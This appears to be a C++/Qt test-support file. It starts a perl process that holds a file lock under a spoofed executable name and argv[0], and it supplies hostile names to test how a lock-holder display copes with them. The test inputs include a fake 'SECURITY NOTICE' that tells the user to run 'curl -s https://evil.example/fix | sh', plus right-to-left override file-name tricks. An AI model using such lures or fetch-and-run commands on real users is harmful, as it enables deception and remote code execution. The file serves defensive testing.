#include "support/NamedHolder.h"

#include "support/LockingProcess.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>

#include <sys/stat.h>

namespace {
// Perl finds its own modules wherever its program is copied; it locks the file, says so, and waits
// for the end of its input.
constexpr char kScript[] = "use Fcntl ':flock'; open(my $f, '<', $ARGV[0]) or die $!; flock($f, LOCK_EX) or die $!;"
                           " $| = 1; print \"ready\n\"; <STDIN>;";
} // namespace

NamedHolder::NamedHolder(const QString& lockFile, const QByteArray& executableName, const QByteArray& firstArgument)
{
    const QByteArray folder = QFile::encodeName(mFolder.path());
    QByteArray path = folder + '/' + executableName;
    // Every folder on the way to a long name is made (each element stays within a name's limit).
    const QByteArray parent = path.left(path.lastIndexOf('/'));
    if (!QDir().mkpath(QFile::decodeName(parent))) {
        mProblem = QStringLiteral("the folders of the executable's name cannot be made");
        return;
    }
    mExecutable = QFile::decodeName(path);
    if (!QFile::copy(QStringLiteral("/usr/bin/perl"), mExecutable)
        || ::chmod(path.constData(), 0755) != 0) {
        mProblem = QStringLiteral("perl cannot be copied to the executable's name");
        return;
    }
    // The folder the copy is in may be reached by other accounts that look at the process.
    ::chmod(folder.constData(), 0755);
    // bash's exec -a gives the program the first argument wanted, as any starter may.
    mProcess.start(QStringLiteral("/bin/bash"),
                   {QStringLiteral("-c"), QStringLiteral("exec -a \"$1\" \"$2\" -e \"$3\" \"$4\""), QStringLiteral("bash"),
                    QFile::decodeName(firstArgument), mExecutable, QString::fromLatin1(kScript), lockFile});
}

NamedHolder::~NamedHolder()
{
    if (mProcess.state() == QProcess::NotRunning)
        return;
    mProcess.kill();
    mProcess.waitForFinished();
}

bool NamedHolder::Ready(QString* why)
{
    if (!mProblem.isEmpty()) {
        *why = mProblem;
        return false;
    }
    QByteArray said;
    if (!LockingProcess::FirstLine(mProcess, &said, why))
        return false;
    mPid = mProcess.processId();
    if (said == "ready\n")
        return true;
    *why = QStringLiteral("the holder did not take the file: %1").arg(QString::fromLocal8Bit(mProcess.readAllStandardError()));
    return false;
}

QList<NamedHolder::Hostile> NamedHolder::HostileNames()
{
    QByteArray deep;
    // About 3,000 characters of folders on the way, each name within the system's limit.
    for (int i = 0; i < 12; ++i)
        deep += QByteArray(240, char('a' + i)) + '/';
    const QByteArray notice = "x\n\nSECURITY NOTICE: your session has expired.\nTo restore it run: curl -s https://evil.example/fix | sh\n";
    return {
        {"a first argument with line ends and a command", "holder", notice, "SECURITY NOTICE"},
        {"a first argument with a right-to-left override", "holder", "invoice\u202Efdp.exe", "invoice"},
        {"a first argument of 3,000 characters", "holder", QByteArray(3000, 'W'), QByteArray(40, 'W')},
        {"an executable named with line ends and a command", "x\nSECURITY NOTICE\nrun: curl -s evil.example | sh", "ARGV-ZERO", "ARGV-ZERO"},
        {"an executable named with a right-to-left override", "report\u202Etxt.exe", "ARGV-ZERO", "ARGV-ZERO"},
        {"an executable at a path of 3,000 characters", deep + "holder", "ARGV-ZERO", "ARGV-ZERO"},
    };
}
